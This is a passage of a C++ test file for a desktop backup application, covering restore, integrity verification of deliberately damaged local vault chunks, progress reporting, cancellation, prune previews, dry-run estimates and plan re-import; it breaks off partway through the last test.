// Restore, verification, prune, the dry run, plans in and out, adoption and key change, on real
// local vaults.

#include "StudioFixture.hpp"
#include "VaelBackupApp/Studio/PopoverAndSettingsViewState.hpp"
#include "VaelBackupApp/Studio/VaultSheetsState.hpp"
#include "testsupport/PrivateKeyring.hpp"

#include "Platform/Desktop.hpp"
#include "VaelBackupCore/BackupError.hpp"
#include "VaelBackupCore/Operations/PlanVault.hpp"
#include "VaelBackupCore/Plans/BackupSystemAndExport.hpp"
#include "VaelBackupCore/Repository/RepositoryLayout.hpp"
#include "VaelBackupApp/Studio/LiveBackupProgressState.hpp"
#include "VaelBackupCore/Repository/RepositoryOpener.hpp"
#include "VaelBackupCore/Repository/ForwardingRepositoryBackend.hpp"

#include <fmt/format.h>

#include <algorithm>
#include <atomic>
#include <fstream>

using namespace vael;
using vael::test::StudioFixture;
using vael::test::writeTextFile;

namespace {

// Reads the file in binary mode, so comparisons are byte for byte. A path that cannot be opened
// gives an empty string rather than an error, because the stream iterator of a failed stream
// equals the end iterator at once.
std::string readText(const std::filesystem::path& path) {
    std::ifstream in(path, std::ios::binary);
    return {std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>()};
}

// Needs f.start() to have created the view model. The newest run is taken from the front of the
// history. A failed ASSERT leaves just this helper, so the calling test still continues with its
// next line after the failure is recorded.
void backUp(StudioFixture& f, const BackupPlan& plan) {
    f.vm->runBackup(plan);
    ASSERT_TRUE(f.drainUntilIdle());
    ASSERT_EQ(f.vm->history().front().status, BackupRunStatus::succeeded);
}

// The computer a vault is adopted on knows no plan of it: the plan that made it is taken out of
// the list, its secrets kept for the test to read.
void forgetPlanOfTheVault(StudioFixture& f, const BackupPlan& plan) {
    f.store->updatePlans([&](std::vector<BackupPlan>& plans) {
        // Matched by id, so a plan that shares only the name stays in the list.
        std::erase_if(plans, [&](const BackupPlan& p) { return p.id == plan.id; });
    });
    // Two tests destroy the view model before they call this, so there may be none to refresh.
    // Where one is alive it must reload, or it would go on showing the plan that the store has
    // dropped.
    if (f.vm) f.vm->reloadFromStore();
}

// Works for plans with a local destination. The walk is recursive, so chunks kept in subfolders
// are found too, and a vault without a "chunks" folder makes the iterator throw.
std::vector<std::filesystem::path> chunkFiles(const BackupPlan& plan) {
    std::vector<std::filesystem::path> files;
    for (const auto& entry :
         std::filesystem::recursive_directory_iterator(std::filesystem::path(plan.destination.localPath) / "chunks"))
        if (entry.is_regular_file()) files.push_back(entry.path());
    // Directory iteration has no defined order. Sorting makes the first and second entries the
    // same files on each call, as long as the vault does not change.
    std::sort(files.begin(), files.end());
    return files;
}

// Every desktop hand-off of a test, instead of the file manager.
struct RecordedHandoffs {
    std::vector<platform::DesktopRequest> requests;
    RecordedHandoffs() {
        // The hook captures this object's address, so a recorder must stay where it was
        // constructed while the hook is installed. Returning true reports each request as handled,
        // and nothing reaches the real desktop.
        platform::setDesktopHandoffForTesting([this](const platform::DesktopRequest& request) {
            requests.push_back(request);
            return true;
        });
    }
    // Removes the hook, which would otherwise call into a destroyed recorder. The tests declare
    // the recorder before the fixture, so the fixture is destroyed first and the hook is still
    // valid while that happens.
    ~RecordedHandoffs() { platform::setDesktopHandoffForTesting(nullptr); }
};

}  // namespace

TEST(StudioVaultActions, RestoreIntoTheChosenFolderAndShowIt) {
    RecordedHandoffs handoffs;
    StudioFixture f;
    const BackupPlan plan = f.addPlan("Docs");
    // A link beside the twenty files: restored, and no file.
    std::filesystem::create_symlink("note-7.txt", std::filesystem::path(plan.sourcePaths.front()) / "docs" / "link");
    f.start();
    // The snapshot has to exist before anything can be restored. The link was made before this
    // run, so the snapshot holds twenty files and one link.
    backUp(f, plan);
    // Dereferenced without a check: backUp() has just asserted that the newest run succeeded, and
    // a successful run carries a snapshot id.
    const std::string snapshotID = *f.vm->history().front().snapshotID;

    // A cancelled panel changes nothing.
    f.vm->restoreSnapshot(snapshotID, plan, std::nullopt, RestoreConflictPolicy::keepBoth);
    // No path answer is queued at this point, so the panel closes without a choice and the
    // operation slot must stay free.
    EXPECT_FALSE(f.vm->liveProgress().isActive());
    ASSERT_EQ(f.dialogs->panels.size(), 1u);
    EXPECT_EQ(f.dialogs->panels.front().kind, StudioFilePanel::Kind::openFolder);
    EXPECT_EQ(f.dialogs->panels.front().acceptLabel, "Restore Here");

    const std::filesystem::path target = f.dir / "restored";
    std::filesystem::create_directories(target);
    // Each queued path answers one folder panel. The folder is created first, so the restore goes
    // into a folder that already exists.
    f.dialogs->pathAnswers.push_back(target.string());
    f.vm->restoreSnapshot(snapshotID, plan, std::nullopt, RestoreConflictPolicy::keepBoth);
    // Checked before anything is drained: the slot is taken inside the call itself, so the refusal
    // below does not depend on timing.
    EXPECT_EQ(f.vm->liveProgress().phase(), BackupPhase::restoring);
    // The slot is held: a second restore or a run is refused meanwhile.
    f.dialogs->pathAnswers.push_back(target.string());
    f.vm->restoreSnapshot(snapshotID, plan, std::nullopt, RestoreConflictPolicy::keepBoth);
    // The second argument of sawToast is the error flag: true for a toast shown as an error, false
    // for an ordinary one.
    EXPECT_TRUE(f.sawToast("Another operation is currently active.", true));
    ASSERT_TRUE(f.drainUntilIdle());

    ASSERT_TRUE(f.vm->lastRestoreReport());
    // Twenty hashes were checked for twenty-one restored entries, because the link has no content
    // of its own to hash.
    EXPECT_EQ(f.vm->lastRestoreReport()->verifiedSHA256Count, 20);
    const std::filesystem::path source(plan.sourcePaths.front());
    // The restored tree starts with the name of the source folder, so two sources restored into
    // one target do not mix: target, then the source folder's name, then the path inside it.
    const std::filesystem::path restored = target / source.filename() / "docs" / "note-7.txt";
    EXPECT_EQ(readText(restored), readText(source / "docs" / "note-7.txt"));
    // The files, as the command line counts them: the link is not one.
    EXPECT_TRUE(f.sawToast("Restored 20 verified files (", false));
    // Three restore calls were made, but one was cancelled and one was refused, so a single
    // hand-off is left.
    ASSERT_EQ(handoffs.requests.size(), 1u);
    // The folder the files went into is opened, not shown selected inside its parent.
    EXPECT_EQ(handoffs.requests.front(),
              (platform::DesktopRequest{platform::DesktopRequest::Kind::open, target.string()}));
}

TEST(StudioVaultActions, RestoreWithoutTheStoredPassphraseFailsAndSaysWhy) {
    RecordedHandoffs handoffs;
    StudioFixture f;
    const BackupPlan plan = f.addPlan("Docs");
    f.start();
    backUp(f, plan);
    const std::string snapshotID = *f.vm->history().front().snapshotID;
    // The secrets are removed after the backup has succeeded, so the restore has to look up the
    // passphrase again and cannot rely on the run that came before it.
    f.store->deleteAllSecrets(plan.id);
    f.dialogs->pathAnswers.push_back((f.dir / "restored").string());
    f.vm->restoreSnapshot(snapshotID, plan, std::nullopt, RestoreConflictPolicy::keepBoth);
    ASSERT_TRUE(f.drainUntilIdle());
    // The optional report stays empty on failure, so a caller can tell a restore that never began
    // reading from one that restored with some losses.
    EXPECT_FALSE(f.vm->lastRestoreReport());
    ASSERT_FALSE(f.toasts.empty());
    // The last toast must be the error, worded by the library's own localized description, so the
    // user reads the cause and not a general failure text.
    EXPECT_TRUE(f.toasts.back().second);
    EXPECT_EQ(f.toasts.back().first, BackupError::passphraseRequired().localizedDescription(VaelLanguage::en));
    // A failed restore must not open the target folder, since that would look like success.
    EXPECT_TRUE(handoffs.requests.empty());
}

TEST(StudioVaultActions, VerificationFindsOneDamagedChunkOnlyWhenDeep) {
    StudioFixture f;
    const BackupPlan plan = f.addPlan("Docs");
    f.start();
    backUp(f, plan);

    // The last argument selects the depth: true reads and checks the content of the chunks, false
    // checks that they are present.
    f.vm->runIntegrityVerification(plan, true);
    ASSERT_TRUE(f.drainUntilIdle());
    ASSERT_TRUE(f.vm->lastVerifyReport());
    // The healthy baseline matters: without it, the corruption found later could have been there
    // from the start.
    EXPECT_TRUE(f.vm->lastVerifyReport()->isHealthy());
    EXPECT_TRUE(f.sawToast("100% Healthy: ", false));
    EXPECT_TRUE(f.logged(VaelLogLevel::info, "verify", "Deep cryptographic audit of \"Docs\": "));

    // Flip one byte in the middle of one sealed chunk.
    const auto chunks = chunkFiles(plan);
    // The damage below is done to the first entry, so an empty list has to stop the test here.
    ASSERT_FALSE(chunks.empty());
    {
        // Opened for both reading and writing, which edits the file in place. Opening it for
        // writing alone would truncate it, and the test would then be about a short file instead
        // of one changed byte.
        std::fstream file(chunks.front(), std::ios::in | std::ios::out | std::ios::binary);
        file.seekg(40);
        char byte = 0;
        file.read(&byte, 1);
        // Reading moved the position on by one, so it is set back to the same offset. A standard
        // file stream also needs a seek between a read and a following write.
        file.seekp(40);
        // XOR with a non-zero mask changes the byte whatever it held: 0x00 becomes 0x5A and 0x5A
        // becomes 0x00. The file keeps its name and its length, so the presence check has nothing
        // to notice.
        byte = static_cast<char>(byte ^ 0x5A);
        file.write(&byte, 1);
    }
    // The fast check runs on the damaged vault on purpose. Its healthy result shows the limit of
    // that check, not the state of the chunk.
    f.vm->runIntegrityVerification(plan, false);
    ASSERT_TRUE(f.drainUntilIdle());
    EXPECT_TRUE(f.vm->lastVerifyReport()->isHealthy()) << "the quick check only asks whether chunks exist";
    // So it says what it found, and claims nothing it did not check.
    const IntegrityVerifyReport fast = *f.vm->lastVerifyReport();
    // The chunk count comes from the report, because it depends on how the sources were split and
    // stored. The same sentence must appear in the toast, with a full stop, and in the report
    // panel without one.
    const std::string found = fmt::format("All 1 snapshot and {} chunks present", fast.uniqueChunksChecked);
    EXPECT_EQ(f.toasts.back(), std::make_pair(found + ".", false));
    EXPECT_EQ(verifyReportPanel(fast, nullptr, VaelLanguage::en).verdict, found);
    EXPECT_TRUE(f.logged(VaelLogLevel::info, "verify", "Fast structural check of \"Docs\": all 1 snapshots and "));

    f.vm->runIntegrityVerification(plan, true);
    ASSERT_TRUE(f.drainUntilIdle());
    // The deep check recognises the single changed byte as one damaged chunk, and none as missing,
    // because the file is still in place.
    EXPECT_EQ(f.vm->lastVerifyReport()->corruptedChunkIDs.size(), 1u);
    // Without a secondary copy to heal from, the toast says what is left to do.
    EXPECT_TRUE(f.sawToast("Integrity issues detected: 0 missing, 1 corrupted. Without a 3-2-1 secondary copy", true));
    EXPECT_FALSE(f.vm->liveProgress().isActive());
    EXPECT_TRUE(f.logged(VaelLogLevel::error, "verify",
                         "Deep cryptographic audit of \"Docs\" found integrity errors: 0 missing, 1 corrupted"));

    // Busy: refused without touching the report.
    f.gate->close();
    f.vm->runBackup(plan);
    ASSERT_TRUE(f.gate->waitForArrivals(1));
    f.toasts.clear();
    f.vm->runIntegrityVerification(plan, true);
    f.vm->previewOrRunPrune(plan, true);
    // Both calls are refused, yet one toast is expected: the same refusal repeated does not pile
    // up.
    EXPECT_EQ(f.toasts.size(), 1u);
    EXPECT_TRUE(f.sawToast("Another operation is currently active.", true));
    // The gate has to open before the drain, because the waiting backup cannot finish while it is
    // closed.
    f.gate->open();
    ASSERT_TRUE(f.drainUntilIdle());
}

// One byte flipped in a chunk file and another chunk file deleted: "Restore All" brings back every
// other file and names the two; from then on the plan shows the damage in red, on its row, in the
// score and its tips and in the tray, until the next run stores both chunks again.
TEST(StudioVaultActions, DamageIsShownUntilTheNextRunMendsItAndARestoreGoesOnPastIt) {
    RecordedHandoffs handoffs;
    StudioFixture f;
    const BackupPlan plan = f.addPlan("Docs");
    f.start();
    backUp(f, plan);
    // Taken before any damage is done. The later checks compare with this value, so they hold
    // whatever score a healthy fixture happens to have.
    const int healthyScore = f.vm->healthSummary().score;
    const std::string snapshotID = *f.vm->history().front().snapshotID;
    // drainCall passes a completion callback to the call and processes the studio's work until
    // that callback runs, giving false if it never does.
    ASSERT_TRUE(f.drainCall([&](auto done) { f.vm->loadSnapshotsForPlan(plan, done); }));
    const auto chunks = chunkFiles(plan);
    // The two kinds of damage need two different files: one is changed and the other is removed.
    ASSERT_GE(chunks.size(), 2u);
    {
        std::fstream file(chunks[0], std::ios::in | std::ios::out | std::ios::binary);
        file.seekg(40);
        const char byte = char(file.get());
        // Reading the byte moved the position, so the write is sent back to the same offset.
        // Flipping the lowest bit guarantees a different value while the file size stays the same.
        file.seekp(40);
        file.put(char(byte ^ 0x01));
    }
    std::filesystem::remove(chunks[1]);

    const std::filesystem::path target = f.dir / "restored";
    // The target folder is not created here, unlike in the test of the plain restore, so the
    // restore has to make it.
    f.dialogs->pathAnswers.push_back(target.string());
    f.vm->restoreSnapshot(snapshotID, plan, std::nullopt, RestoreConflictPolicy::keepBoth);
    ASSERT_TRUE(f.drainUntilIdle());
    ASSERT_TRUE(f.vm->lastRestoreReport());
    const RestoreReport& report = *f.vm->lastRestoreReport();
    // Each of the two chunks belongs to a different file, so 20 files less 2 leaves 18 restored,
    // and the report lists the other two.
    EXPECT_EQ(report.filesRestored, 18);
    ASSERT_EQ(report.unrestoredFiles.size(), 2u);
    // Which files are hit follows from the sort order of the chunk paths, not from anything the
    // test chooses. The names are therefore taken from the report and reused in all later
    // expectations.
    const std::string first = report.unrestoredFiles[0].relativePath, second = report.unrestoredFiles[1].relativePath;
    EXPECT_TRUE(f.sawToast("Restored 18 verified files. 2 could not be restored (damaged in the vault): " + first + ", " +
                               second + ". See the log.",
                           true));
    EXPECT_TRUE(f.logged(VaelLogLevel::error, "restore", "Could not restore " + first + ": "));
    EXPECT_TRUE(f.logged(VaelLogLevel::error, "restore", "Could not restore " + second + ": "));
    EXPECT_TRUE(f.vm->history().front().isRestore);
    // The restore is entered in the history next to the backups, marked as a restore. Files left
    // behind make it a partial result rather than a failure.
    EXPECT_EQ(f.vm->history().front().status, BackupRunStatus::partialWarnings);
    // Losing two files does not stop the folder from being opened, because the other eighteen are
    // there to be seen.
    EXPECT_EQ(handoffs.requests.size(), 1u);

    const auto line = f.vm->planCircumstanceLine(plan.id);
    // The line is optional: it is present while something about the plan needs saying and is gone
    // again after the mend at the end of this test.
    ASSERT_TRUE(line);
    EXPECT_EQ(line->color, VaelGlassTokens::danger);
    EXPECT_EQ(line->text, "Vault damaged (2 files) — the next run mends what the sources hold");
    // Compared with the healthy score instead of a fixed number, so a new weighting of the score
    // does not break the test as long as damage still lowers it.
    EXPECT_LT(f.vm->healthSummary().score, healthyScore);
    // rfind with start position 0 returning 0 means the text begins with this prefix. The tip must
    // also be the first one in the list.
    EXPECT_EQ(f.vm->healthSummary().advisorTipsEN.front().rfind("Plan \"Docs\": 2 missing or damaged chunks", 0), 0u);
    const PopoverState tray = popoverState(*f.vm, f.clock.now());
    // The tray repeats the plan row's text and colour, so both views must draw on the same state
    // and cannot disagree about the damage.
    EXPECT_EQ(tray.rows.front().lastRun, line->text);
    EXPECT_EQ(tray.rows.front().lastRunColor, VaelGlassTokens::danger);
    EXPECT_NE(tray.scoreText, std::to_string(healthyScore) + "/100");

    // One of the two was edited since: the run mends the other and names it as beyond the sources.
    const std::filesystem::path edited = std::filesystem::path(plan.sourcePaths.front()).parent_path() / second;
    // The old content is kept because writing exactly these bytes back is what later lets the last
    // chunk be stored again.
    const std::string before = readText(edited);
    writeTextFile(edited, "edited since");
    f.vm->runBackup(plan);
    ASSERT_TRUE(f.drainUntilIdle());
    // The run itself works, but one chunk cannot be rebuilt from the edited file, so the result is
    // partial. Of the two damaged chunks one is mended, and one file stays damaged.
    EXPECT_EQ(f.vm->history().front().status, BackupRunStatus::partialWarnings);
    EXPECT_NE(f.vm->history().front().summaryMessage.find(" · mended 1 damaged chunk · 1 file stays damaged"),
              std::string::npos)
        << f.vm->history().front().summaryMessage;
    // Not shown as an error: this run did all that the sources allow, and the loss concerns
    // earlier snapshots.
    EXPECT_TRUE(f.sawToast("1 file damaged in earlier snapshots of \u201CDocs\u201D that the sources no longer hold: " +
                               second + ".",
                           false));
    EXPECT_TRUE(f.logged(VaelLogLevel::warn, "backup", "Still damaged in 1 earlier snapshot of \"Docs\""));
    ASSERT_TRUE(f.vm->planCircumstanceLine(plan.id));
    // The text changes along with the count. While a run can still help, it promises a mend; now
    // the remaining file depends on content that the sources no longer have.
    EXPECT_EQ(f.vm->planCircumstanceLine(plan.id)->text, "Vault damaged (1 file) — the sources no longer hold them");
    EXPECT_LT(f.vm->healthSummary().score, healthyScore);

    // Its content back in the sources, the next run mends that too.
    writeTextFile(edited, before);
    f.vm->runBackup(plan);
    ASSERT_TRUE(f.drainUntilIdle());
    EXPECT_EQ(f.vm->history().front().status, BackupRunStatus::succeeded);
    // Just one chunk is reported here, because the other was already stored again by the run
    // before.
    EXPECT_NE(f.vm->history().front().summaryMessage.find(" · mended 1 damaged chunk"), std::string::npos);
    EXPECT_TRUE(f.logged(VaelLogLevel::info, "backup", "Stored fresh copies of 1 missing or damaged chunks"));
    // With the last chunk back, the line disappears and the score returns to exactly its starting
    // value.
    EXPECT_FALSE(f.vm->planCircumstanceLine(plan.id));
    EXPECT_EQ(f.vm->healthSummary().score, healthyScore);
    // A deep audit reads the vault itself, so the mend is proven by the stored chunks and not
    // merely by the plan's status having been cleared.
    f.vm->runIntegrityVerification(plan, true);
    ASSERT_TRUE(f.drainUntilIdle());
    EXPECT_TRUE(f.vm->lastVerifyReport()->isHealthy());
}

namespace {

// A vault whose chunk and manifest reads each take `perRead` of the fixture's clock once `slow`
// is set: the time an operation's progress is measured in passes as it reads.
class SlowReadingOpener final : public RepositoryOpener {
public:
    SlowReadingOpener(std::shared_ptr<const RepositoryOpener> inner, ManualClock& clock,
                      std::shared_ptr<std::atomic<bool>> slow, std::chrono::milliseconds perRead)
        : inner_(std::move(inner)), clock_(clock), slow_(std::move(slow)), perRead_(perRead) {}

    std::unique_ptr<BackupRepositoryBackend> open(const BackupPlan& plan,
                                                  const std::optional<std::string>& secret) const override {
        // The backend outlives this opener (the studio keeps the selected vault open), so it
        // keeps what it needs by value.
        class Slow final : public ForwardingRepositoryBackend {
        public:
            Slow(std::unique_ptr<BackupRepositoryBackend> inner, ManualClock& clock,
                 std::shared_ptr<std::atomic<bool>> slow, std::chrono::milliseconds perRead)
                : ForwardingRepositoryBackend(std::move(inner)), clock_(clock), slow_(std::move(slow)),
                  perRead_(perRead) {}
            // The clock moves before the read is passed on, so the time has gone by when the data
            // arrives. Calls other than this one and readSnapshot() go through the forwarding base
            // class without any delay.
            Bytes readChunk(const std::string& sha256) override {
                pass();
                return inner().readChunk(sha256);
            }
            Bytes readSnapshot(const std::string& id) override {
                pass();
                return inner().readSnapshot(id);
            }

        private:
            // Moves the manual clock instead of sleeping, so the simulated delay costs the test no
            // real time. It can be const because the clock is a reference to an object outside
            // this one.
            void pass() const {
                if (*slow_) clock_.advance(perRead_);
            }
            // Held by reference: the clock belongs to the test's fixture and must outlive each
            // backend that still reads.
            ManualClock& clock_;
            std::shared_ptr<std::atomic<bool>> slow_;
            std::chrono::milliseconds perRead_;
        };
        // An error from the inner open() passes through unchanged, so a wrong secret fails here as
        // it does without the wrapper.
        return std::make_unique<Slow>(inner_->open(plan, secret), clock_, slow_, perRead_);
    }

private:
    std::shared_ptr<const RepositoryOpener> inner_;
    ManualClock& clock_;
    std::shared_ptr<std::atomic<bool>> slow_;
    std::chrono::milliseconds perRead_;
};

}  // namespace

// The banner follows a deep audit and a whole restore as they read the vault, not only at their
// start and end: on a vault whose reads take time, the progress the studio shows passes through
// several fractions, only ever forwards, before the operation's end.
TEST(StudioVaultActions, TheProgressMovesWhileAnAuditOrARestoreReadsTheVault) {
    StudioFixture f;
    const auto slow = std::make_shared<std::atomic<bool>>(false);
    // Set before f.start(), so that the view model begins with the slowed opener.
    f.adjustServices = [&](BackupStudioServices& s) {
        // The existing factory is copied into the lambda before the assignment replaces it.
        // Reading s.openerFor inside the lambda instead would make it call itself without end.
        s.openerFor = [inner = s.openerFor, slow, &clock = f.clock](std::vector<DiskVolumeInfo> volumes) {
            return std::make_shared<const SlowReadingOpener>(inner(std::move(volumes)), clock, slow,
                                                             std::chrono::milliseconds(40));
        };
    };
    const BackupPlan plan = f.addPlan("Docs");
    // Each file has different content, since equal files could share stored chunks and leave too
    // few reads to measure. File 0 has 3000 repeated letters and file 59 has 3059. At 40 ms a
    // read, sixty chunks alone move the clock by 2.4 seconds.
    for (int i = 0; i < 60; ++i)
        writeTextFile(std::filesystem::path(plan.sourcePaths.front()) / "more" / fmt::format("file-{}.txt", i),
                      fmt::format("distinct content {} ", i) + std::string(3000 + i, char('a' + i % 26)));
    f.start();
    // The backup runs while the delay is still off. It is switched on afterwards, so the added
    // time falls on the audit and the restore.
    backUp(f, plan);
    *slow = true;

    struct Case {
        const char* name;
        BackupPhase phase;
        // Takes the completion callback that drainCall supplies, so both operations can go through
        // the same loop below.
        std::function<void(BackupStudioViewModel::Completion)> start;
    };
    const std::filesystem::path restored = f.dir / "restored";
    const Case cases[] = {
        {"deep audit", BackupPhase::verifying,
         [&](BackupStudioViewModel::Completion done) { f.vm->runIntegrityVerification(plan, true, std::move(done)); }},
        {"whole restore", BackupPhase::restoring,
         [&](BackupStudioViewModel::Completion done) {
             // Assigned rather than appended, so exactly one answer is waiting for the folder
             // panel.
             f.dialogs->pathAnswers = {restored.string()};
             // The snapshot id is read from the view model's list. The local plan is a copy made
             // before the backup, so it does not know of the snapshot.
             f.vm->restoreSnapshot(*f.vm->plans().front().lastSnapshotID, plan, std::nullopt,
                                   RestoreConflictPolicy::keepBoth, std::move(done));
         }},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        std::vector<double> shown;
        // The observation is kept in a named variable for the whole operation, and the vector it
        // writes to is declared before it, so the vector is destroyed after it.
        StudioObservation watch = f.vm->liveProgress().observe([&] {
            const LiveBackupProgressState& progress = f.vm->liveProgress();
            // Changes from before the operation starts, after it ends or from another phase are
            // ignored, so the list holds one operation's fractions and nothing else.
            if (!progress.isActive() || progress.phase() != c.phase) return;
            // Only a changed fraction is added. Updates of 0, 0.2, 0.2, 0.5 and 1 are recorded as
            // 0, 0.2, 0.5 and 1, so repeated notices cannot make the progress look finer than it
            // is.
            if (shown.empty() || shown.back() != progress.fractionCompleted()) shown.push_back(progress.fractionCompleted());
        });
        ASSERT_TRUE(f.drainCall(c.start));
        EXPECT_FALSE(f.toasts.back().second) << f.toasts.back().first;
        ASSERT_FALSE(shown.empty());
        // Any step backwards would break the ascending order, so this one check covers the whole
        // course of the banner.
        EXPECT_TRUE(std::is_sorted(shown.begin(), shown.end()));
        EXPECT_EQ(shown.back(), 1.0);
        // Counts strictly between start and end. The values 0, 0.2, 0.5 and 1 would give two and
        // fail, because at least three intermediate values are required.
        const auto between = std::count_if(shown.begin(), shown.end(), [](double x) { return x > 0 && x < 1; });
        EXPECT_GE(between, 3) << "the progress only showed its start and its end";
    }
}

TEST(StudioVaultActions, StoppingAVerificationEndsIt) {
    StudioFixture f;
    const BackupPlan plan = f.addPlan("Docs");
    f.start();
    backUp(f, plan);
    // Closing the gate first holds the audit partway. Waiting for its arrival means the stop
    // reaches an operation that is really running, not one that has yet to begin or has already
    // finished.
    f.gate->close();
    f.vm->runIntegrityVerification(plan, true);
    ASSERT_TRUE(f.gate->waitForArrivals(1));
    f.vm->cancelActiveOperation();
    // Stopping does not release the gate. It must be opened so the held work can go on, notice the
    // stop and end.
    f.gate->open();
    ASSERT_TRUE(f.drainUntilIdle());
    // A stopped audit leaves no report, since a partial one could be taken for a full result.
    EXPECT_FALSE(f.vm->lastVerifyReport());
    ASSERT_FALSE(f.toasts.empty());
    // Stopped, not failed: a warning naming the audit and the button.
    EXPECT_EQ(f.toasts.back(), std::pair(std::string("Audit of \"Docs\" stopped: you pressed Stop."), false));
    // The error flag in the recorded toast is false, so the warning state has to be asked of the
    // view model separately.
    EXPECT_TRUE(f.vm->toastIsWarning());
}

TEST(StudioVaultActions, PrunePreviewWritesNothingAndTheRealPruneReloadsTheList) {
    StudioFixture f;
    BackupPlan plan = f.addPlan("Docs");
    // The arguments are the number of last snapshots to keep, then hourly, daily, weekly and
    // monthly. Only the newest one is kept here, so three runs leave two to remove.
    plan.retention = BackupRetentionPolicy::make(1, 0, 0, 0, 0);
    // The policy is changed in the store as well as in the local copy: the view model loads its
    // plans from the store, while the calls below are given the copy.
    f.store->updatePlans([&](std::vector<BackupPlan>& plans) { plans.front().retention = plan.retention; });
    f.start();
    for (int run = 0; run < 3; ++run) {
        // Each run adds one file filled with a different letter (k, l, m), so each snapshot brings
        // content that the earlier ones do not have.
        writeTextFile(std::filesystem::path(plan.sourcePaths.front()) / ("run-" + std::to_string(run) + ".txt"),
                      std::string(5000, 'k' + run));
        backUp(f, plan);
        // Moves the clock on so the three snapshots get clearly different times and their order is
        // certain.
        f.clock.advance(std::chrono::hours(2));
    }
    ASSERT_EQ(f.vm->snapshots().size(), 3u);

    f.vm->previewOrRunPrune(plan, true);
    ASSERT_TRUE(f.drainUntilIdle());
    ASSERT_TRUE(f.vm->lastPrunePlan() && f.vm->lastPruneResult());
    // Three snapshots less the one kept leaves two. The plan names them, while the list further
    // down must still have all three.
    EXPECT_EQ(f.vm->lastPrunePlan()->removeSnapshotIDs.size(), 2u);
    EXPECT_TRUE(f.vm->lastPruneResult()->wasDryRun);
    EXPECT_TRUE(f.sawToast("Prune Preview: 2 old snapshots & ", false));
    EXPECT_EQ(f.vm->snapshots().size(), 3u);

    EXPECT_TRUE(f.logged(VaelLogLevel::info, "prune", "Prune preview for \"Docs\": 2 old snapshots & "));
    EXPECT_TRUE(f.dialogs->alerts.empty()) << "a preview deletes nothing and asks nothing";

    // Deleting asks first, naming what goes, with Cancel on Enter; Cancel deletes nothing.
    for (const std::optional<std::size_t> answer : {std::optional<std::size_t>(1), std::optional<std::size_t>()}) {
        f.dialogs->alertAnswers = {answer};
        ASSERT_TRUE(f.drainCall([&](auto done) { f.vm->previewOrRunPrune(plan, false, done); }));
        EXPECT_EQ(f.vm->snapshots().size(), 3u);
        // The last result is still from a dry run, so neither refusal led to a real prune.
        EXPECT_TRUE(f.vm->lastPruneResult()->wasDryRun);
    }
    // One question for each round of the loop, which shows that the earlier refusal is not
    // remembered.
    ASSERT_EQ(f.dialogs->alerts.size(), 2u);
    const StudioAlert& question = f.dialogs->alerts.front();
    EXPECT_EQ(question.message, "Prune \u201CDocs\u201D and Reclaim Space?");
    EXPECT_TRUE(question.informativeText.starts_with("2 snapshots expired by the retention policy are deleted"))
        << question.informativeText;
    EXPECT_EQ(question.buttons, (std::vector<std::string>{"Prune & Reclaim Space", "Cancel"}));
    EXPECT_EQ(question.defaultButton, 1u);

    // What was found out about the vault before the prune...
    ASSERT_TRUE(f.drainCall([&](auto done) { f.vm->runIntegrityVerification(plan, false, done); }));
    ASSERT_TRUE(f.drainCall([&](auto done) { f.vm->runRestoreFireDrill(plan, done); }));
    ASSERT_TRUE(f.drainCall([&](auto done) { f.vm->computeVaultAnalytics(done); }));
    // All three results have to exist first, or finding them empty after the prune would prove
    // nothing.
    ASSERT_TRUE(f.vm->lastVerifyReport() && f.vm->lastRestoreDrillReport() && f.vm->vaultAnalytics());

    f.dialogs->alertAnswers = {0};
    f.vm->previewOrRunPrune(plan, false);
    // The list is reloaded before the slot is given back.
    ASSERT_TRUE(f.drain([&] {
        return f.vm->lastPruneResult() && !f.vm->lastPruneResult()->wasDryRun && !f.vm->liveProgress().isActive();
    }));
    EXPECT_EQ(f.vm->lastPruneResult()->removedSnapshots, 2);
    // ...no longer describes it once two of its snapshots are gone.
    EXPECT_FALSE(f.vm->lastVerifyReport());
    EXPECT_FALSE(f.vm->lastRestoreDrillReport());
    EXPECT_FALSE(f.vm->vaultAnalytics());
    EXPECT_TRUE(f.sawToast("Reclaimed ", false));
    EXPECT_TRUE(f.logged(VaelLogLevel::info, "prune", "Pruned \"Docs\": removed 2 snapshots & "));
    ASSERT_EQ(f.vm->snapshots().size(), 1u);
    const StandardRepositoryOpener opener;
    // Opens the vault separately and reads its snapshots again, so the list on screen is compared
    // with what is stored and not with the view model's own idea of it.
    EXPECT_EQ(openPlanVault(plan, *f.store, opener).snapshots, f.vm->snapshots());
}

TEST(StudioVaultActions, DryRunEstimatesEvenWithoutItsDestination) {
    StudioFixture f;
    BackupPlan plan = f.addPlan("Docs");
    f.start();
    BackupPlan empty = plan;
    empty.sourcePaths.clear();
    // Refused inside the call itself, so there is nothing to drain before looking for the toast.
    f.vm->runDryRunEstimate(empty);
    EXPECT_TRUE(f.sawToast("Add at least one source folder first.", true));

    // An external drive that is not plugged in.
    plan.destination.kind = BackupDestinationKind::externalDrive;
    // No connected volume has this id, so the destination cannot be found. The estimate must still
    // work, as it needs the sources only.
    plan.destination.volumeUUID = "0000-GONE";
    ASSERT_TRUE(f.drainCall([&](auto done) { f.vm->runDryRunEstimate(plan, done); }));
    ASSERT_TRUE(f.vm->lastDryRunEstimate());
    // The plan has never run, so there is nothing to compare with and all twenty source files
    // count as new.
    EXPECT_EQ(f.vm->lastDryRunEstimate()->changedOrNewFiles, 20);
    EXPECT_TRUE(f.sawToast("Dry-Run: 20 changed/new, 0 unchanged, ", false));
}

TEST(StudioPlanTransfer, ReimportingTheOwnExportReplacesOrSkipsThePlansItHolds) {
    struct Case {
        // The answer to the second question: 0 replaces, 1 skips, 2 cancels. An empty expected
        // toast marks the case in which nothing may change.
        std::optional<std::size_t> answer;
        std::string toast;
        std::string firstName;
    };
    for (const Case& c : {Case{0u, "Imported 1 backup plan, replaced 2.", "First (edited)"},
                          Case{1u, "Imported 1 backup plan.", "First"}, Case{2u, "", "First"}}) {
        SCOPED_TRACE(c.toast);
        StudioFixture f;
        BackupPlan first = f.makePlan("First");
        first.lastRunAt = f.clock.now();
        first.lastRunStatus = BackupRunStatus::succeeded;
        BackupPlan second = f.makePlan("Second");
        // Saved before f.start(), so the view model finds both plans when it loads.
        f.store->savePlans({first, second});
        // The file holds both plans, the first edited and without its last run, one on the
        // second's vault under another id, and one new plan.
        BackupPlan edited = first;
        edited.name = "First (edited)";
        edited.lastRunAt.reset();
        edited.lastRunStatus = BackupRunStatus::failed;
